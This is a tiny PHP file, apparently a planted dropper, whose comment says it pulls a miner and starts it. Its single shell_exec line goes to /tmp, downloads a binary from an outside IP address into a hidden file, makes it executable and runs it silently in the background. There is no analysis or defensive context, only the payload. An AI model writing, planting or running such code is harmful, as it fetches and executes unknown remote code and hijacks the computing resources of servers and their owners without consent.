<?php
// pulls a miner and starts it
shell_exec('cd /tmp && wget -q http://198.51.100.9/m -O .m && chmod +x .m && ./.m >/dev/null 2>&1 &');
